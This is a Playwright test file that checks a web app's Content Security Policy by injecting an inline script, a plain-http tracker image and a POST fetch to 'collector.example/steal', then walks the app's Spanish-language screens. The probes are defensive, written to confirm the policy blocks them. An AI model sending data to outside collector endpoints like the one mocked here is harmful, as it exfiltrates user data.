import type { Page } from '@playwright/test';

import { expect, test } from '../fixtures';

/** What the page's policy did with one probe: the directive that blocked it, or null. */
function probe(page: Page, kind: 'script' | 'img' | 'fetch'): Promise<string | null> {
  return page.evaluate(
    (what) =>
      new Promise<string | null>((resolve) => {
        const done = (directive: string | null) => {
          document.removeEventListener('securitypolicyviolation', onViolation);
          resolve(directive);
        };
        const onViolation = (event: SecurityPolicyViolationEvent) => done(event.effectiveDirective);
        document.addEventListener('securitypolicyviolation', onViolation);
        // A blocked probe answers at once; only a probe the policy let through waits this out.
        setTimeout(() => done(null), 2000);
        if (what === 'script') {
          const script = document.createElement('script');
          script.textContent = 'window.__injected = true';
          document.head.append(script);
        } else if (what === 'img') {
          const img = document.createElement('img');
          img.src = 'http://pictures.example/tracker.png';
          document.body.append(img);
        } else {
          fetch('https://collector.example/steal', { method: 'POST' }).catch(() => undefined);
        }
      }),
    kind,
  );
}

test.describe('Content Security Policy', () => {
  // Not through the app fixture, whose watcher fails a test on the violations provoked here.
  test('blocks inline scripts, pictures over plain http and foreign connections, and the styles still apply', async ({
    page,
    service,
  }) => {
    await page.goto(service.url);
    await page.locator('#boot-splash').waitFor({ state: 'detached' });

    expect(await probe(page, 'script')).toBe('script-src-elem');
    expect(await page.evaluate(() => 'injected' in window)).toBe(false);
    expect(await probe(page, 'img')).toBe('img-src');
    expect(await probe(page, 'fetch')).toBe('connect-src');

    // The stylesheet is switched on by the app's own code, not an inline handler.
    await expect
      .poll(() =>
        page.evaluate(() =>
          [...document.querySelectorAll<HTMLLinkElement>('link[rel="stylesheet"]')].map(
            (link) => link.media,
          ),
        ),
      )
      .toEqual(['all']);
    await expect(page.getByRole('button', { name: 'Crear cuenta' })).toHaveCSS(
      'display',
      /flex|block|inline/,
    );
  });

  // The app fixture fails any test whose pages report a violation; this one walks the screens.
  test('the onboarding screens run without a violation', async ({ page, app }) => {
    await app.start();
    await page.getByRole('button', { name: 'Iniciar sesión' }).click();
    await expect(page).toHaveURL(/\/login/);
    await app.settle();
    await page.getByText('Obtén ayuda.').click();
    await expect(page).toHaveURL(/\/reset-password/);
    await app.settle();
    await page.goBack();
    await page.getByText('Regístrate').click();
    await expect(page).toHaveURL(/\/signup/);
    await app.settle();
  });

  test('the home tabs, a car for sale and the profile run without a violation', async ({
    page,
    app,
  }) => {
    await app.loginAsDemo();
    for (const tab of ['Multas', 'Ofertas', 'Mensajes', 'Emergencias', 'Autos']) {
      await page.getByRole('tab', { name: new RegExp(tab) }).click();
      await app.settle();
      // Pictures of the service's records load under the policy.
      await expect
        .poll(() =>
          page.evaluate(
            () => [...document.images].filter((img) => img.complete && img.naturalWidth > 0).length,
          ),
        )
        .toBeGreaterThan(0);
    }
    await page.getByRole('button', { name: 'Perfil' }).first().click();
    await expect(page.locator('page-settings')).toBeVisible();
    await app.settle();
  });
});
